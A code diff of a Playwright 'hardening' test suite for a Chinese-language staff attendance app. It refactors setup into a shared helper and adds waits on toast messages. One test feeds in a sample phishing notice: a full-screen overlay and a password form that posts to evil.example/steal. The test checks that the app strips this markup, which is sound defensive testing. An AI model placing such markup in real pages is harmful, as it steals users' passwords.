@@ -1,17 +1,14 @@
-import { after, before, beforeEach, describe, it } from 'node:test'
+import { beforeEach, describe, it } from 'node:test'
 import assert from 'node:assert/strict'
 import type { Route } from 'playwright-core'
-import { startHarness, type Harness } from './harness'
+import { browserSuite } from './forms'
 
 // What the phone reports (WGS-84), a few metres from the workplace the stand-in server holds.
 const AT_WORK = { latitude: 36.6171, longitude: 101.7782 }
 
 describe('hardening', () => {
-  let h: Harness
   const errors: string[] = []
-  const page = () => h.page.locator('.page:visible')
-  const toast = (text: string) => h.page.locator('.van-toast', { hasText: text }).waitFor()
-  const onRoute = (route: string) => h.page.waitForURL(new RegExp(`#/${route.replace(/\//g, '\\/')}(\\?|$)`))
+  const { h, page, toast, atUrl: onRoute, answerWith } = browserSuite({ geolocation: AT_WORK, started: (h) => h.page.on('pageerror', (e) => errors.push(e.message)) })
   const sent = async (method: string, path: string) => (await h.requests()).filter((r) => r.method === method && r.url.split('?')[0].endsWith(path))
   // The route's answers wait until the test has tapped as often as it means to.
   const holdBack = async (pattern: string, ms = 600) => {
@@ -21,17 +18,11 @@ describe('hardening', () => {
     })
   }
 
-  before(async () => {
-    h = await startHarness({ geolocation: AT_WORK })
-    h.page.on('pageerror', (e) => errors.push(e.message))
-  })
   beforeEach(async () => {
-    await fetch(`${h.base}/__mock/reset`, { method: 'POST' })
     await h.page.unrouteAll()
     await h.page.goto('about:blank')
     errors.length = 0
   })
-  after(async () => h?.close())
 
   it('leads a stored token that no header can carry to the login page', async () => {
     // Written on the login page, which sends nothing with the token; the mine tab then starts fresh.
@@ -43,7 +34,7 @@ describe('hardening', () => {
     })
     await h.page.goto('about:blank')
     await h.page.goto(`${h.base}/#/pages/my/my`)
-    await toast('登录失效,即将为您跳转登录')
+    await toast('登录失效,即将为您跳转登录').waitFor()
     await onRoute('pages/login/login')
     await page().getByRole('button', { name: '登录' }).waitFor()
     assert.ok(!(await h.page.getByText('无网络或服务器断开连接').isVisible()))
@@ -72,7 +63,7 @@ describe('hardening', () => {
     assert.equal((await page().locator('.signin__address').textContent())?.trim(), '')
     await h.shot('hardening-clock-in-without-address')
     await page().locator('.signin__circle').click()
-    await toast('打卡成功')
+    await toast('打卡成功').waitFor()
     const punches = await sent('POST', '/app/staff/attendance/signIn')
     assert.equal(punches.length, 1)
     assert.equal(JSON.parse(punches[0].body).signLocaton, '')
@@ -97,33 +88,23 @@ describe('hardening', () => {
     await inputs.nth(1).fill('Lx2026pw')
     await inputs.nth(2).fill('Lx2026pw')
     await page().getByRole('button', { name: '确认修改' }).click({ clickCount: 3 })
-    await toast('密码修改成功')
+    await toast('密码修改成功').waitFor()
     assert.equal((await sent('PUT', '/app/my/userInfo/updatePassword')).length, 1)
     await h.page.waitForTimeout(300)
     assert.ok(!(await h.page.getByText('原密码输入错误').isVisible()))
   })
 
   it('shows a hostile notice without its form, its style sheet or its overlay', async () => {
-    await h.page.route('**/app/appHome/queryNoticeById**', (route) =>
-      route.fulfill({
-        contentType: 'application/json',
-        body: JSON.stringify({
-          success: true,
-          code: 200,
-          message: '',
-          result: {
-            id: 'n1',
-            titile: '关于核对个人信息的通知',
-            sendTime: '2026-03-02 09:00:00',
-            msgContent:
-              '<style>.title-bar{display:none}</style>' +
-              '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请输入密码以核对：</div>' +
-              '<form action="http://evil.example/steal"><input name=pw type=password><button>确认</button></form>' +
-              '<p style="color:#e81414;text-align:center;transform:scale(3)">请于本周内核对。</p>',
-          },
-        }),
-      }),
-    )
+    await answerWith('**/app/appHome/queryNoticeById**', {
+      id: 'n1',
+      titile: '关于核对个人信息的通知',
+      sendTime: '2026-03-02 09:00:00',
+      msgContent:
+        '<style>.title-bar{display:none}</style>' +
+        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请输入密码以核对：</div>' +
+        '<form action="http://evil.example/steal"><input name=pw type=password><button>确认</button></form>' +
+        '<p style="color:#e81414;text-align:center;transform:scale(3)">请于本周内核对。</p>',
+    })
     await h.login()
     await h.open('pages/index/news/newDetail?id=n1&type=1')
     const body = page().locator('.rich-text')
